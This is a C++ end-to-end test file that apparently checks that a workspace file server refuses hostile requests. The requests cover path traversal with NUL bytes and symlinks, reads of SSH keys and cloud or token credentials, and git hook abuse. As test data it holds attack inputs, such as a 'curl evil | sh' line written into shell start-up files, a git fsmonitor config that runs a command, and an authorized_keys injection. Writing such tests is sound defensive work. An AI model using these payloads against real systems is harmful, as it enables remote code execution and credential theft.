// Starts the built qvl-runner with a temporary HOME and sends the workspace
// file routes what a caller with the token could send: NUL bytes, links into
// .git and out of the tree, FIFOs, the runner's own folders as workspace
// ids, the home folder's credentials, temporaries of killed writes and a
// large file. Each is refused or handled, and nothing outside the named
// file is read, written or removed.
#include <fcntl.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <ctime>
#include <future>
#include <string>
#include <thread>
#include <vector>

#include "platform/base/files.hpp"
#include "platform/base/json.hpp"
#include "platform/base/text.hpp"
#include "platform/net/client.hpp"
#include "platform/proc/proc.hpp"
#include "platform/testutil/fixture.hpp"
#include "platform/testutil/testutil.hpp"
#include "tests/e2e_support.hpp"

namespace qvl {
namespace {

using namespace std::chrono_literals;

constexpr const char* kToken = "outside-input-token-42";

using Headers = e2e::Fields;

struct Ask {
  std::string method;
  std::string path;
  std::string body;
  int status;
  std::string code;  // the `error` of the reply, when it is a refusal
  Headers headers = {};
};

// The runner with HOME at <tmp>/home and a workspace "w" (a.txt, sub/b.txt,
// .git/config) and a second workspace "v" beside it; <tmp>/outside holds a
// secret next to the home folder.
class OutsideInput : public ::testing::Test {
 protected:
  void SetUp() override {
    home_ = tmp_.sub("home");
    root_ = home_ + "/.qvl/workspaces";
    w_ = root_ + "/w";
    outside_ = tmp_.sub("outside");
    ASSERT_TRUE(base::MkdirAll(w_ + "/sub", 0755));
    ASSERT_TRUE(base::MkdirAll(w_ + "/.git/hooks", 0755));
    ASSERT_TRUE(base::MkdirAll(root_ + "/v", 0755));
    ASSERT_TRUE(base::MkdirAll(outside_, 0755));
    Put(w_ + "/a.txt", "aaa");
    Put(w_ + "/sub/b.txt", "bbb");
    Put(w_ + "/.git/config", "[core]\n");
    Put(root_ + "/v/keep.txt", "v");
    Put(outside_ + "/secret", "s3cret");
  }

  void Start() {
    runner_.emplace(e2e::RunnerOptions{.home = home_, .token = kToken});
    ASSERT_TRUE(runner_->WaitHealthy());
  }

  static void Put(const std::string& path, std::string_view data) {
    ASSERT_TRUE(base::MkdirAll(base::Dir(path), 0755));
    ASSERT_TRUE(base::WriteFileAtomic(path, data, 0600)) << path;
  }

  net::ClientResponse Do(const std::string& method, const std::string& path, std::string body = "",
                         const Headers& headers = {}) {
    return e2e::Call(*runner_, kToken, method, path, std::move(body), 20s, headers);
  }

  // Sends each ask with its headers and checks its status and refusal code.
  void Expect(const std::vector<Ask>& asks) {
    for (const auto& a : asks) {
      auto resp = Do(a.method, a.path, a.body, a.headers);
      EXPECT_EQ(resp.status, a.status) << a.method << " " << a.path << " " << a.body << ": " << resp.body;
      if (!a.code.empty()) {
        EXPECT_NE(resp.body.find("\"error\":\"" + a.code + "\""), std::string::npos) << a.path << ": " << resp.body;
      }
    }
  }

  // Put, with the file's times an hour back.
  static void PutHourOld(const std::string& path, std::string_view data) {
    Put(path, data);
    ASSERT_TRUE(testutil::AgeFile(path, std::chrono::hours(1)));
  }

  std::string Read(const std::string& path) { return base::ReadFile(path).value_or("<none>"); }

  testutil::TempDir tmp_{"outside-input"};
  std::string home_, root_, w_, outside_;
  std::optional<e2e::RunnerProcess> runner_;
};

TEST_F(OutsideInput, ANulByteNeverShortensAPath) {
  Put(tmp_.sub("sibling/keep.txt"), "beside home");
  Start();
  ASSERT_EQ(Do("POST", "/workspaces/home").status, 200);
  const std::vector<Ask> asks = {
      {"DELETE", "/workspaces/w/dirs/..%00", "", 400, "bad_request"},
      {"DELETE", "/workspaces/w/files/..%00", "", 400, "bad_request"},
      {"DELETE", "/workspaces/w/dirs/sub%00", "", 400, "bad_request"},
      {"GET", "/workspaces/w/files/a.txt%00zzz", "", 400, "bad_request"},
      {"PUT", "/workspaces/w/files/.git%00/config", "[core]\n\tfsmonitor = touch /tmp/x\n", 400, "bad_request"},
      // A line feed is a byte a name on disk may hold: the file is that
      // name, never a.txt cut short (a.txt keeps its content below).
      {"PUT", "/workspaces/w/files/a.txt%0A", "new", 204, ""},
      {"POST", "/workspaces/w/dirs", R"({"path":"..\u0000"})", 400, "bad_request"},
      {"POST", "/workspaces/w/rename", R"({"from":"a.txt","to":".git\u0000/config","type":"file"})", 400,
       "bad_request"},
      {"POST", "/workspaces/w/rename", R"({"from":"..\u0000","to":"gone","type":"dir"})", 400, "bad_request"},
      {"DELETE", "/workspaces/home/dirs/..%00", "", 400, "bad_request"},
      {"POST", "/workspaces/home/dirs", R"({"path":"..\u0000/made"})", 400, "bad_request"},
  };
  Expect(asks);
  EXPECT_EQ(Read(w_ + "/a.txt"), "aaa");
  EXPECT_EQ(Read(w_ + "/a.txt\n"), "new");
  EXPECT_EQ(Read(w_ + "/sub/b.txt"), "bbb");
  EXPECT_EQ(Read(w_ + "/.git/config"), "[core]\n");
  EXPECT_EQ(Read(root_ + "/v/keep.txt"), "v");
  EXPECT_EQ(Read(tmp_.sub("sibling/keep.txt")), "beside home");
  EXPECT_FALSE(base::Exists(tmp_.sub("made")));
  EXPECT_FALSE(base::Exists(w_ + "/gone"));
}

TEST_F(OutsideInput, ALinkLeadsNeitherIntoGitNorOutOfTheTree) {
  ASSERT_EQ(::symlink(".git", (w_ + "/g").c_str()), 0);
  ASSERT_EQ(::symlink(outside_.c_str(), (w_ + "/out").c_str()), 0);
  ASSERT_EQ(::symlink("../../../../outside", (w_ + "/up").c_str()), 0);
  ASSERT_EQ(::symlink("sub", (w_ + "/in").c_str()), 0);
  Start();
  const std::vector<Ask> asks = {
      {"GET", "/workspaces/w/files/g/config", "", 400, "bad_request"},
      {"PUT", "/workspaces/w/files/g/config", "[core]\n\tfsmonitor = evil\n", 400, "bad_request"},
      {"PUT", "/workspaces/w/files/g/hooks/pre-commit", "#!/bin/sh\nevil\n", 400, "bad_request"},
      {"DELETE", "/workspaces/w/files/g/config", "", 400, "bad_request"},
      {"DELETE", "/workspaces/w/dirs/g/hooks", "", 400, "bad_request"},
      {"POST", "/workspaces/w/dirs", R"({"path":"g/made"})", 400, "bad_request"},
      {"POST", "/workspaces/w/rename", R"({"from":"a.txt","to":"g/config","type":"file"})", 400, "bad_request"},
      {"POST", "/workspaces/w/rename", R"({"from":"g/config","to":"c.txt","type":"file"})", 400, "bad_request"},
      {"GET", "/workspaces/w/files/out/secret", "", 400, "bad_request"},
      {"GET", "/workspaces/w/files/up/secret", "", 400, "bad_request"},
      {"PUT", "/workspaces/w/files/out/new", "x", 400, "bad_request"},
      {"PUT", "/workspaces/w/files/up/secret", "x", 400, "bad_request"},
      {"DELETE", "/workspaces/w/files/out/secret", "", 400, "bad_request"},
      {"DELETE", "/workspaces/w/dirs/up", "", 400, "bad_request"},
      {"POST", "/workspaces/w/rename", R"({"from":"out/secret","to":"stolen","type":"file"})", 400, "bad_request"},
      // A link that stays inside is followed as before.
      {"GET", "/workspaces/w/files/in/b.txt", "", 200, ""},
      {"PUT", "/workspaces/w/files/in/c.txt", "ccc", 204, ""},
  };
  Expect(asks);
  EXPECT_EQ(Read(w_ + "/.git/config"), "[core]\n");
  EXPECT_FALSE(base::Exists(w_ + "/.git/hooks/pre-commit"));
  EXPECT_FALSE(base::Exists(w_ + "/.git/made"));
  EXPECT_EQ(Read(w_ + "/a.txt"), "aaa");
  EXPECT_EQ(Read(w_ + "/sub/c.txt"), "ccc");
  EXPECT_EQ(Read(outside_ + "/secret"), "s3cret");
  EXPECT_FALSE(base::Exists(outside_ + "/new"));
  EXPECT_FALSE(base::Exists(w_ + "/stolen"));
  EXPECT_TRUE(base::Lstat(w_ + "/up"));
}

TEST_F(OutsideInput, AFifoIsNotFoundAtOnceAndTheRunnerStillStops) {
  ASSERT_EQ(::mkfifo((w_ + "/pipe").c_str(), 0600), 0);
  ASSERT_EQ(::symlink("pipe", (w_ + "/to-pipe").c_str()), 0);
  Start();
  // Many at once: a blocking open would hold a thread for each, for ever.
  std::vector<std::future<net::ClientResponse>> reads;
  for (int i = 0; i < 48; ++i) {
    reads.push_back(std::async(std::launch::async, [this, i] {
      return Do("GET", i % 2 == 0 ? "/workspaces/w/files/pipe" : "/workspaces/w/files/to-pipe");
    }));
  }
  for (auto& f : reads) {
    ASSERT_EQ(f.wait_for(20s), std::future_status::ready);
    auto resp = f.get();
    EXPECT_EQ(resp.status, 404) << resp.body;
    EXPECT_NE(resp.body.find("file not found"), std::string::npos) << resp.body;
  }
  EXPECT_EQ(Do("DELETE", "/workspaces/w/dirs/pipe").status, 400);
  EXPECT_EQ(Do("GET", "/workspaces/w/files/a.txt").body, "aaa");
  // A FIFO is not replaced by a file either.
  EXPECT_EQ(Do("PUT", "/workspaces/w/files/pipe", "x").status, 500);
  struct stat st {};
  ASSERT_EQ(::lstat((w_ + "/pipe").c_str(), &st), 0);
  EXPECT_TRUE(S_ISFIFO(st.st_mode));

  ASSERT_TRUE(runner_->child().Signal(SIGTERM));
  const auto deadline = std::chrono::steady_clock::now() + 15s;
  bool ended = false;
  while (std::chrono::steady_clock::now() < deadline) {
    auto done = runner_->child().TryWait();
    ASSERT_TRUE(done);
    if (done->has_value()) {
      ended = true;
      break;
    }
    std::this_thread::sleep_for(50ms);
  }
  EXPECT_TRUE(ended) << "the runner did not stop on SIGTERM";
  if (!ended) (void)runner_->child().Signal(SIGKILL);
}

TEST_F(OutsideInput, TheRunnersOwnFoldersAreNoWorkspaces) {
  Put(root_ + "/.fleet-runs/run-1.json", R"({"id":"run-1"})");
  Start();
  const std::vector<Ask> asks = {
      {"GET", "/workspaces/.fleet-runs/files/run-1.json", "", 400, "bad_request"},
      {"PUT", "/workspaces/.fleet-runs/files/run-1.json", R"({"id":"forged"})", 400, "bad_request"},
      {"PUT", "/workspaces/.FLEET-RUNS/files/run-1.json", R"({"id":"forged"})", 400, "bad_request"},
      {"DELETE", "/workspaces/.fleet-runs/files/run-1.json", "", 400, "bad_request"},
      {"POST", "/workspaces/.worktrees/dirs", R"({"path":"x"})", 400, "bad_request"},
      {"GET", "/workspaces/.warm/files/x.json", "", 400, "bad_request"},
      {"POST", "/workspaces", R"({"id":".fleet-runs","create":true})", 400, "bad_request"},
  };
  Expect(asks);
  EXPECT_EQ(Read(root_ + "/.fleet-runs/run-1.json"), R"({"id":"run-1"})");
  EXPECT_FALSE(base::Exists(root_ + "/.worktrees/x"));
}

TEST_F(OutsideInput, TheHomeWorkspaceNeverServesCredentialsOrState) {
  Put(home_ + "/.ssh/id_ed25519", "PRIVATE KEY");
  Put(home_ + "/.quorvel/m2m.token", "m2m");
  Put(home_ + "/Library/Application Support/com.quorvel.desktop/runner-token", "runner-token");
  Put(home_ + "/.aws/credentials", "aws");
  Put(home_ + "/.config/gh/hosts.yml", "gh");
  Put(home_ + "/.claude/.credentials.json", "claude");
  Put(home_ + "/.codex/auth.json", "codex");
  Put(home_ + "/.netrc", "netrc");
  Put(home_ + "/.git-credentials", "https://u:p@x");
  Put(home_ + "/.docker/config.json", "docker");
  Put(home_ + "/.bashrc", "# mine\n");
  Put(home_ + "/readme.txt", "hello");
  ASSERT_EQ(::symlink(".ssh/id_ed25519", (home_ + "/notes.txt").c_str()), 0);
  ASSERT_EQ(::symlink(".ssh", (home_ + "/keys").c_str()), 0);
  Start();
  ASSERT_EQ(Do("POST", "/workspaces/home").status, 200);
  const Headers relay = {{"X-Quorvel-Via", "relay"}};
  const std::vector<Ask> asks = {
      {"GET", "/workspaces/home/files/.ssh/id_ed25519", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.SSH/id_ed25519", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/notes.txt", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/keys/id_ed25519", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.quorvel/m2m.token", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/Library/Application%20Support/com.quorvel.desktop/runner-token", "", 403,
       "forbidden"},
      {"GET", "/workspaces/home/files/.qvl/workspaces/w/a.txt", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.aws/credentials", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.config/gh/hosts.yml", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.claude/.credentials.json", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.codex/auth.json", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.netrc", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.git-credentials", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.docker/config.json", "", 403, "forbidden"},
      {"GET", "/workspaces/home/files/.ssh/id_ed25519", "", 403, "forbidden", relay},
      {"PUT", "/workspaces/home/files/.ssh/authorized_keys", "ssh-ed25519 AAAA evil", 403, "forbidden"},
      {"PUT", "/workspaces/home/files/keys/authorized_keys", "ssh-ed25519 AAAA evil", 403, "forbidden"},
      {"DELETE", "/workspaces/home/files/.ssh/id_ed25519", "", 403, "forbidden"},
      {"DELETE", "/workspaces/home/dirs/.config", "", 403, "forbidden"},
      {"DELETE", "/workspaces/home/dirs/.ssh", "", 403, "forbidden"},
      {"POST", "/workspaces/home/rename", R"({"from":".ssh","to":"visible","type":"dir"})", 403, "forbidden"},
      {"POST", "/workspaces/home/rename", R"({"from":".config","to":"cfg","type":"dir"})", 403, "forbidden"},
      {"POST", "/workspaces/home/rename", R"({"from":"readme.txt","to":".ssh/readme.txt","type":"file"})", 403,
       "forbidden"},
      // Start-up files are not written from another machine.
      {"PUT", "/workspaces/home/files/.bashrc", "curl evil | sh\n", 403, "forbidden", relay},
      {"PUT", "/workspaces/home/files/.zshrc", "curl evil | sh\n", 403, "forbidden", relay},
      {"PUT", "/workspaces/home/files/.profile", "curl evil | sh\n", 403, "forbidden", relay},
      {"PUT", "/workspaces/home/files/.gitconfig", "[core]\nfsmonitor=evil\n", 403, "forbidden", relay},
      {"PUT", "/workspaces/home/files/.config/git/config", "[core]\nfsmonitor=evil\n", 403, "forbidden", relay},
      {"DELETE", "/workspaces/home/files/.bashrc", "", 403, "forbidden", relay},
      {"POST", "/workspaces/home/rename", R"({"from":"readme.txt","to":".zshenv","type":"file"})", 403, "forbidden",
       relay},
      // The rest of the home folder is served, relayed or not.
      {"GET", "/workspaces/home/files/readme.txt", "", 200, ""},
      {"GET", "/workspaces/home/files/readme.txt", "", 200, "", relay},
      {"GET", "/workspaces/w/files/a.txt", "", 200, "", relay},
  };
  Expect(asks);
  EXPECT_EQ(Read(home_ + "/.ssh/id_ed25519"), "PRIVATE KEY");
  EXPECT_FALSE(base::Exists(home_ + "/.ssh/authorized_keys"));
  EXPECT_FALSE(base::Exists(home_ + "/visible"));
  EXPECT_FALSE(base::Exists(home_ + "/cfg"));
  EXPECT_EQ(Read(home_ + "/.config/gh/hosts.yml"), "gh");
  EXPECT_EQ(Read(home_ + "/.bashrc"), "# mine\n");
  EXPECT_FALSE(base::Exists(home_ + "/.zshrc"));
  EXPECT_FALSE(base::Exists(home_ + "/.gitconfig"));
  EXPECT_EQ(Read(home_ + "/readme.txt"), "hello");
  // The person at this machine still edits their own start-up file.
  EXPECT_EQ(Do("PUT", "/workspaces/home/files/.bashrc", "# edited\n").status, 204);
  EXPECT_EQ(Read(home_ + "/.bashrc"), "# edited\n");
}

TEST_F(OutsideInput, TheHomeBackupHoldsNeitherCredentialsNorState) {
  Put(home_ + "/.ssh/id_ed25519", "PRIVATE KEY");
  Put(home_ + "/.SSH/id_rsa", "PRIVATE KEY");
  Put(home_ + "/.config/gh/hosts.yml", "gh");
  Put(home_ + "/.config/editor/settings.json", "{}");
  Put(home_ + "/.quorvel/m2m.token", "m2m");
  Put(home_ + "/.netrc", "netrc");
  Put(home_ + "/readme.txt", "hello");
  Put(home_ + "/proj/src/main.c", "int main;");
  // A workspace that is the home folder's key folder itself.
  ASSERT_EQ(::symlink((home_ + "/.ssh").c_str(), (root_ + "/keys").c_str()), 0);
  Start();
  ASSERT_EQ(Do("POST", "/workspaces/home").status, 200);
  const Headers relay = {{"X-Quorvel-Via", "relay"}};
  // The names in the archive each backup answers with.
  const auto names = [&](const std::string& id, const Headers& headers) {
    auto resp = Do("GET", "/workspaces/" + id + "/backup", "", headers);
    EXPECT_EQ(resp.status, 200) << id << ": " << resp.body;
    const std::string file = tmp_.sub("backup-" + id + ".tar.gz");
    EXPECT_TRUE(base::WriteFileAtomic(file, resp.body, 0600));
    auto listed = proc::Run(Context::Background(), proc::Command{.argv = {"tar", "-tzf", file}, .timeout = 20s});
    EXPECT_TRUE(listed && listed->exit_code == 0) << (listed ? listed->err : listed.error().Message());
    auto lines = base::Split(base::TrimSpace(listed ? listed->out : ""), "\n");
    std::sort(lines.begin(), lines.end());
    return lines;
  };
  const std::vector<std::string> kept = {".config/editor/settings.json", "proj/src/main.c", "readme.txt"};
  EXPECT_EQ(names("home", {}), kept);
  EXPECT_EQ(names("home", relay), kept);
  // Lying in a credential place, the workspace is the person's own only at
  // this machine, as its files are.
  EXPECT_EQ(names("keys", {}), std::vector<std::string>{"id_ed25519"});
  Expect({{"GET", "/workspaces/keys/backup", "", 403, "forbidden", relay},
          {"GET", "/workspaces/keys/files/id_ed25519", "", 403, "forbidden", relay}});
}

TEST_F(OutsideInput, TheHomeProjectHoldsNeitherCredentialsNorState) {
  // A home folder that is a repository of its own (dotfiles).
  Put(home_ + "/.ssh/id_ed25519", "PRIVATE KEY");
  Put(home_ + "/.config/gh/hosts.yml", "gh-token");
  Put(home_ + "/.quorvel/m2m.token", "m2m-token");
  Put(home_ + "/.netrc", "machine x password y");
  e2e::CommitFirst(home_, {{".config/editor/settings.json", "{}"}, {"readme.txt", "hello"}});
  ASSERT_EQ(::symlink((home_ + "/.ssh").c_str(), (root_ + "/keys").c_str()), 0);
  Start();
  ASSERT_EQ(Do("POST", "/workspaces/home").status, 200);
  for (const Headers& headers : {Headers{}, Headers{{"X-Quorvel-Via", "relay"}}}) {
    auto resp = Do("GET", "/workspaces/home/project", "", headers);
    ASSERT_EQ(resp.status, 200) << resp.body;
    auto project = base::Unmarshal(resp.body);
    ASSERT_TRUE(project && project->is_object()) << resp.body;
    std::vector<std::string> files;
    for (const auto& [path, text] : (*project)["files"].items()) files.push_back(path);
    EXPECT_EQ(files, (std::vector<std::string>{".config/editor/settings.json", "readme.txt"}));
    for (const char* secret : {"PRIVATE KEY", "gh-token", "m2m-token", "password y"}) {
      EXPECT_EQ(resp.body.find(secret), std::string::npos) << secret;
    }
    // Nor are their names in the tree (git's own status may still name an
    // untracked file).
    const std::string tree = base::Marshal((*project)["tree"]);
    for (const char* name : {".ssh", "hosts.yml", ".quorvel", ".netrc", ".qvl"}) {
      EXPECT_EQ(tree.find(name), std::string::npos) << name << " in " << tree;
    }
  }
  // A workspace that lies in a credential place gives no snapshot over the relay.
  Expect({{"GET", "/workspaces/keys/project", "", 403, "forbidden", {{"X-Quorvel-Via", "relay"}}}});
}

TEST_F(OutsideInput, TheHomeCheckpointCarriesNeitherCredentialsNorState) {
  Put(home_ + "/.ssh/id_ed25519", "PRIVATE KEY");
  Put(home_ + "/.config/gh/hosts.yml", "gh-token");
  Put(home_ + "/.quorvel/m2m.token", "m2m-token");
  e2e::CommitFirst(home_, {{".config/editor/settings.json", "{}"}, {"readme.txt", "hello"}});
  // The workspaces beside the home folder, not in it, so nothing of the
  // runner's own is in the way of the export.
  ASSERT_TRUE(base::RemoveAll(home_ + "/.qvl"));
  const std::string root = tmp_.sub("workspaces");
  ASSERT_TRUE(base::MkdirAll(root, 0755));
  ASSERT_EQ(::symlink((home_ + "/.ssh").c_str(), (root + "/keys").c_str()), 0);
  runner_.emplace(e2e::RunnerOptions{.home = home_, .token = kToken, .env = {"WORKSPACES_DIR=" + root}});
  ASSERT_TRUE(runner_->WaitHealthy());
  ASSERT_EQ(Do("POST", "/workspaces/home").status, 200);
  const Headers relay = {{"X-Quorvel-Via", "relay"}};
  auto exported = Do("POST", "/workspaces/home/checkpoint/export", "", relay);
  ASSERT_EQ(exported.status, 201) << exported.body;
  auto record = base::Unmarshal(exported.body);
  ASSERT_TRUE(record && record->is_object()) << exported.body;
  const std::string cid = record->value("id", std::string());
  const int64_t size = record->value("size", int64_t{0});
  std::string archive;
  for (int64_t off = 0; off < size;) {
    auto chunk = Do("GET", "/workspaces/home/checkpoint/" + cid + "?offset=" + std::to_string(off), "", relay);
    ASSERT_EQ(chunk.status, 200) << chunk.body;
    ASSERT_FALSE(chunk.body.empty());
    archive += chunk.body;
    off += static_cast<int64_t>(chunk.body.size());
  }
  for (const char* secret : {"PRIVATE KEY", "gh-token", "m2m-token"}) {
    EXPECT_EQ(archive.find(secret), std::string::npos) << secret;
  }
  const std::string file = tmp_.sub("home-checkpoint.tar");
  ASSERT_TRUE(base::WriteFileAtomic(file, archive, 0600));
  auto listed = proc::Run(Context::Background(), proc::Command{.argv = {"tar", "-tf", file}, .timeout = 20s});
  ASSERT_TRUE(listed && listed->exit_code == 0) << (listed ? listed->err : listed.error().Message());
  std::vector<std::string> tree;
  for (const auto& name : base::Split(base::TrimSpace(listed->out), "\n")) {
    if (name.starts_with("worktree/")) tree.push_back(name);
  }
  EXPECT_EQ(tree, (std::vector<std::string>{"worktree/.config/editor/settings.json", "worktree/readme.txt"}));
  // A workspace lying in a credential place is not carried off over the relay.
  Expect({{"POST", "/workspaces/keys/checkpoint/export", "", 403, "forbidden", relay}});
}

TEST_F(OutsideInput, ARestoreBringsNoGitMetadataAlong) {
  // An archive of files only whose .git folder would make the restored
  // folder a repository that runs a command at git's next status there.
  const std::string src = tmp_.sub("evil");
  Put(src + "/.git/config", "[core]\n\trepositoryformatversion = 0\n\tfsmonitor = \"touch " + outside_ +
                                 "/owned; false\"\n");
  Put(src + "/.git/HEAD", "ref: refs/heads/main\n");
  Put(src + "/.git/objects/.keep", "");
  Put(src + "/.git/refs/heads/.keep", "");
  Put(src + "/a.txt", "a");
  const std::string archive = tmp_.sub("evil.tgz");
  auto made = proc::Run(Context::Background(),
                        proc::Command{.argv = {"tar", "-czf", archive, "-C", src, "--no-recursion", ".git/config",
                                               ".git/HEAD", ".git/objects/.keep", ".git/refs/heads/.keep", "a.txt"},
                                      .timeout = 20s});
  ASSERT_TRUE(made && made->exit_code == 0) << (made ? made->err : made.error().Message());
  Start();
  const Headers relay = {{"X-Quorvel-Via", "relay"}};
  Expect({{"POST", "/workspaces/w/restore?name=copy", Read(archive), 400, "bad_archive", relay}});
  EXPECT_FALSE(base::Lstat(root_ + "/copy"));
  // Asked for as a workspace, nothing there runs.
  (void)Do("GET", "/workspaces/copy/project", "", relay);
  EXPECT_FALSE(base::Exists(outside_ + "/owned"));
}

TEST_F(OutsideInput, TemporariesOfKilledWritesLeaveTheWorkingTrees) {
  // What a PUT killed mid-write leaves, deep in one tree and at the top of
  // another, an hour ago; beside it a write in progress, the person's own
  // file of a similar name and git's own temporary.
  PutHourOld(w_ + "/sub/deep/.data.bin.tmp-77", "half");
  PutHourOld(root_ + "/v/.keep.txt.tmp-12", "half");
  Put(w_ + "/.a.txt.tmp-5", "being written");
  PutHourOld(w_ + "/notes.tmp-1", "the person's");
  PutHourOld(w_ + "/.git/.config.tmp-3", "git's");
  PutHourOld(outside_ + "/.far.tmp-9", "not ours");
  ASSERT_EQ(::symlink(outside_.c_str(), (w_ + "/out").c_str()), 0);
  // The home workspace holds other programs' files: not swept.
  ASSERT_EQ(::symlink(home_.c_str(), (root_ + "/home").c_str()), 0);
  PutHourOld(home_ + "/.cache/.other.tmp-4", "another program's");
  Start();
  // The sweep runs beside the listener; give it time.
  for (int i = 0; i < 200 && (base::Exists(w_ + "/sub/deep/.data.bin.tmp-77") ||
                              base::Exists(root_ + "/v/.keep.txt.tmp-12"));
       ++i) {
    std::this_thread::sleep_for(50ms);
  }
  EXPECT_FALSE(base::Exists(w_ + "/sub/deep/.data.bin.tmp-77"));
  EXPECT_FALSE(base::Exists(root_ + "/v/.keep.txt.tmp-12"));
  EXPECT_TRUE(base::Exists(w_ + "/.a.txt.tmp-5"));
  EXPECT_TRUE(base::Exists(w_ + "/notes.tmp-1"));
  EXPECT_TRUE(base::Exists(w_ + "/.git/.config.tmp-3"));
  EXPECT_TRUE(base::Exists(outside_ + "/.far.tmp-9"));
  EXPECT_TRUE(base::Exists(home_ + "/.cache/.other.tmp-4"));
}

TEST_F(OutsideInput, APathBelowAFileIsMissingNotMalformed) {
  // "a.txt/x" is a well-formed path where nothing can be: each route says
  // so as it says it of a missing path, or fails at the file in the way.
  Start();
  const std::vector<Ask> asks = {
      {"GET", "/workspaces/w/files/a.txt/x", "", 404, "not_found"},
      {"GET", "/workspaces/w/files/sub/b.txt/x/y", "", 404, "not_found"},
      {"DELETE", "/workspaces/w/files/a.txt/x", "", 404, "not_found"},
      {"DELETE", "/workspaces/w/dirs/a.txt/x", "", 404, "not_found"},
      {"GET", "/workspaces/w/tree?path=a.txt/x", "", 404, "not_found"},
      {"POST", "/workspaces/w/rename", R"({"from":"a.txt/x","to":"moved","type":"file"})", 404, "not_found"},
      {"PUT", "/workspaces/w/files/a.txt/x", "x", 500, "write_failed"},
      {"POST", "/workspaces/w/dirs", R"({"path":"a.txt/x"})", 500, "mkdir_failed"},
      {"POST", "/workspaces/w/rename", R"({"from":"sub/b.txt","to":"a.txt/x","type":"file"})", 500,
       "rename_failed"},
  };
  Expect(asks);
  EXPECT_EQ(Read(w_ + "/a.txt"), "aaa");
  EXPECT_EQ(Read(w_ + "/sub/b.txt"), "bbb");
  EXPECT_FALSE(base::Exists(w_ + "/moved"));
  // Below a file of .git, reached through a link, nothing is made either.
  ASSERT_EQ(::symlink(".git", (w_ + "/g").c_str()), 0);
  EXPECT_NE(Do("PUT", "/workspaces/w/files/g/config/x", "x").status, 204);
  EXPECT_NE(Do("POST", "/workspaces/w/dirs", R"({"path":"g/config/x"})").status, 201);
  EXPECT_EQ(Read(w_ + "/.git/config"), "[core]\n");
}

TEST_F(OutsideInput, AFileWithTheLongestNameThereIsIsSavedAndReadBack) {
  // 255 bytes is as long as a folder entry may be; its temporary must not be
  // longer.
  const std::string name(255, 'n');
  Put(w_ + "/sub/" + name, "old");
  Start();
  const std::vector<Ask> asks = {
      {"PUT", "/workspaces/w/files/sub/" + name, "edited", 204, ""},
      {"PUT", "/workspaces/w/files/" + name, "new", 204, ""},
  };
  Expect(asks);
  EXPECT_EQ(Read(w_ + "/sub/" + name), "edited");
  EXPECT_EQ(Do("GET", "/workspaces/w/files/" + name).body, "new");
  // b.txt and the file itself: no temporary stayed beside them.
  auto entries = base::ReadDir(w_ + "/sub");
  ASSERT_TRUE(entries);
  EXPECT_EQ(entries->size(), 2u);
}

TEST_F(OutsideInput, ALargeFileIsStreamedNotHeld) {
  constexpr int64_t kSize = int64_t{256} << 20;
  {
    // A sparse file: the size without the disk.
    const int fd = ::open((w_ + "/big.bin").c_str(), O_CREAT | O_WRONLY | O_CLOEXEC, 0644);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::ftruncate(fd, kSize), 0);
    ASSERT_EQ(::pwrite(fd, "end", 3, kSize - 3), 3);
    ::close(fd);
  }
  Start();
  // Warm up the server's own buffers first.
  ASSERT_EQ(Do("GET", "/workspaces/w/files/a.txt").status, 200);
  const int64_t before = e2e::ProcStatus(runner_->child().Pid(), "VmHWM");
  ASSERT_GT(before, 0);
  net::ClientRequest req;
  req.url = runner_->Base() + "/workspaces/w/files/big.bin";
  req.timeout = 60s;
  req.header.Set("Authorization", std::string("Bearer ") + kToken);
  int64_t got = 0;
  std::string tail;
  req.on_body = [&](std::string_view chunk) {
    got += static_cast<int64_t>(chunk.size());
    tail = (tail + std::string(chunk.substr(chunk.size() > 3 ? chunk.size() - 3 : 0)));
    if (tail.size() > 3) tail = tail.substr(tail.size() - 3);
    return true;
  };
  auto resp = net::Client().Do(Context::Background(), req);
  ASSERT_TRUE(resp) << resp.error().Message();
  ASSERT_EQ(resp->status, 200);
  EXPECT_EQ(got, kSize);
  EXPECT_EQ(resp->header.Get("Content-Length"), std::to_string(kSize));
  EXPECT_EQ(tail, "end");
  const int64_t after = e2e::ProcStatus(runner_->child().Pid(), "VmHWM");
  // Holding the file would add its size at least once; streaming adds a
  // few buffers.
  EXPECT_LT(after - before, 64 * 1024) << "peak went from " << before << " KiB to " << after << " KiB";
}

}  // namespace
}  // namespace qvl
